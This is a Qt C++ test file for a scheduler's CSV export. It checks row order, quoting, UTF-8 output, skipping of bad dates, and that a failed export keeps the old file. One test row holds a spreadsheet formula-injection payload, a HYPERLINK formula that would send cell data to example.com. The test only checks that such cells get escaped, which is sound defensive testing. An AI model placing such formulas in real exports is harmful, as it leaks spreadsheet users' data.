// CSV export: header, order, date and time form, quoting and what is left
// out; a failed export keeps the old file.
#include "AppointmentStore.h"
#include "CsvExport.h"
#include "FailDevice.h"
#include "ScheduleExport.h"
#include "StoreOf.h"
#include "TestMain.h"

#include <QBuffer>

// Data-driven check of CsvExport::write against an in-memory buffer, then a check that both export
// formats report a full device and that ExportResult::toFile leaves an existing file as it was
// when the writer fails.
class CsvTest : public QObject
{
    Q_OBJECT

    TestHome m_home; // files are written in folders of the test's own

private Q_SLOTS:
    void exportWritesRows_data();
    void exportWritesRows();
    void failedExportKeepsOldFile();
};

void CsvTest::exportWritesRows_data()
{
    QTest::addColumn<QStringList>("appointments"); // "time|client name|note"
    // The exact bytes expected, with CRLF after every line, the last one included.
    QTest::addColumn<QByteArray>("csv");
    // How many appointments had a time text that did not parse; exportWritesRows derives the
    // written count from it.
    QTest::addColumn<int>("skipped");

    // With no appointments the header row is still written, so the output is never empty.
    QTest::newRow("empty schedule: the header alone")
        << QStringList{} << QByteArray("Date,Time,Client Name,Note\r\n") << 0;
    // Rows follow date, then time, not store order. The two 09:30 entries keep their store order,
    // First before Second. The short form 7/5/2003 8:05 comes out zero-padded as 2003-07-05,08:05.
    QTest::newRow("date and time order, store order among equal times")
        << QStringList{"07/15/2003 14:00|Late|", "07/15/2003 09:30|First|",
                       "7/5/2003 8:05|Short form|", "07/15/2003 09:30|Second|",
                       "12/31/2002 23:59|Last year|"}
        << QByteArray("Date,Time,Client Name,Note\r\n"
                      "2002-12-31,23:59,Last year,\r\n"
                      "2003-07-05,08:05,Short form,\r\n"
                      "2003-07-15,09:30,First,\r\n"
                      "2003-07-15,09:30,Second,\r\n"
                      "2003-07-15,14:00,Late,\r\n")
        << 0;
    // A field is quoted only when it holds a comma or a double quote, and inner quotes are
    // doubled, so a lone quote becomes four quote marks. Semicolons, apostrophes and backslashes
    // cause no quoting. The non-ASCII name comes out as its UTF-8 bytes, unescaped.
    QTest::newRow("quotes doubled, fields with commas and quotes quoted, UTF-8 as is")
        << QStringList{"07/15/2003 09:30|Jones, Mary|Paid \"cash\"",
                       "07/15/2003 10:00|O'Brien; Zoë|semi;colon \\ back", "07/15/2003 11:00|\"|,"}
        << QByteArray("Date,Time,Client Name,Note\r\n"
                      "2003-07-15,09:30,\"Jones, Mary\",\"Paid \"\"cash\"\"\"\r\n"
                      "2003-07-15,10:00,O'Brien; Zo\xC3\xAB,semi;colon \\ back\r\n"
                      "2003-07-15,11:00,\"\"\"\",\",\"\r\n")
        << 0;
    // Fields that begin with =, +, -, @, a tab or a carriage return get a leading single quote
    // before any quoting, so the quote ends up inside the double quotes. A tab alone does not
    // cause quoting. Text that only holds these signs later on, or already starts with a single
    // quote, is written unchanged.
    QTest::newRow("cells a spreadsheet would run as formulas get a single quote in front")
        << QStringList{"07/15/2003 09:00|=HYPERLINK(\"http://example.com/?\"&D2)|+1",
                       "07/15/2003 09:01|-5|@SUM(A1:A9)", "07/15/2003 09:02|\tTab|\rReturn, too",
                       "07/15/2003 09:03|a=b+c-d@e|'quoted already"}
        << QByteArray("Date,Time,Client Name,Note\r\n"
                      "2003-07-15,09:00,\"'=HYPERLINK(\"\"http://example.com/?\"\"&D2)\",'+1\r\n"
                      "2003-07-15,09:01,'-5,'@SUM(A1:A9)\r\n"
                      "2003-07-15,09:02,'\tTab,\"'\rReturn, too\"\r\n"
                      "2003-07-15,09:03,a=b+c-d@e,'quoted already\r\n")
        << 0;
    // Both the unparsable text and the impossible date, February 30, are left out of the output
    // and counted in skipped. The valid row is still written.
    QTest::newRow("time texts that are not dates are left out and counted")
        << QStringList{"not a time|Broken|", "02/30/2003 09:00|No such day|",
                       "07/15/2003 09:30|Ann|"}
        << QByteArray("Date,Time,Client Name,Note\r\n2003-07-15,09:30,Ann,\r\n") << 2;
}

void CsvTest::exportWritesRows()
{
    QFETCH(QStringList, appointments);
    QFETCH(QByteArray, csv);
    QFETCH(int, skipped);

    // The row's strings go into a store through storeOf. The buffer lets the output be compared
    // byte for byte.
    const AppointmentStore store = storeOf(appointments);
    QBuffer out;
    out.open(QIODevice::WriteOnly);
    const ExportResult result = CsvExport::write(out, store);
    QCOMPARE(out.data(), csv);
    QCOMPARE(result.skipped, skipped);
    // Every appointment is either written or skipped: in the bad-time row, 3 entries minus 2
    // skipped leaves 1 written.
    QCOMPARE(result.written, appointments.size() - skipped);
    // None of these rows may report an error text.
    QCOMPARE(result.error, QString());
}

void CsvTest::failedExportKeepsOldFile()
{
    // 30000 rows make either format far larger than the 1000 given to the failing device.
    AppointmentStore store;
    for (int i = 0; i < 30000; ++i)
        store.append(QStringLiteral("Client %1").arg(i), QString(),
                     QStringLiteral("07/15/2003 09:30"));

    // Each format must report the out-of-space text as its error when it writes to the failing
    // device.
    for (auto format : {ScheduleExport::Format::Csv, ScheduleExport::Format::ICalendar}) {
        FailDevice full(1000);
        QCOMPARE(ScheduleExport::write(full, format, QStringLiteral("Dr. Ruiz"), store).error,
                 QStringLiteral("No space left on device"));
    }

    // An earlier export is written by hand, with known content.
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("old.csv"));
    QFile old(path);
    QVERIFY(old.open(QIODevice::WriteOnly));
    old.write("old content");
    old.close();
    // The writer passed to toFile writes part of its output and then reports failure. toFile must
    // wrap that error with the path and a final full stop.
    const ExportResult result = ExportResult::toFile(path, [](QIODevice &out) {
        out.write("half of it");
        ExportResult failed;
        failed.error = QStringLiteral("No space left on device");
        return failed;
    });
    QCOMPARE(result.error,
             QStringLiteral("Cannot export to \"%1\": No space left on device.").arg(path));
    // Reopening by path reads what is on disk now, so this sees the file as toFile left it.
    QVERIFY(old.open(QIODevice::ReadOnly));
    QCOMPARE(old.readAll(), QByteArray("old content"));
}

QTEST_GUILESS_MAIN(CsvTest)
#include "tst_csv.moc"
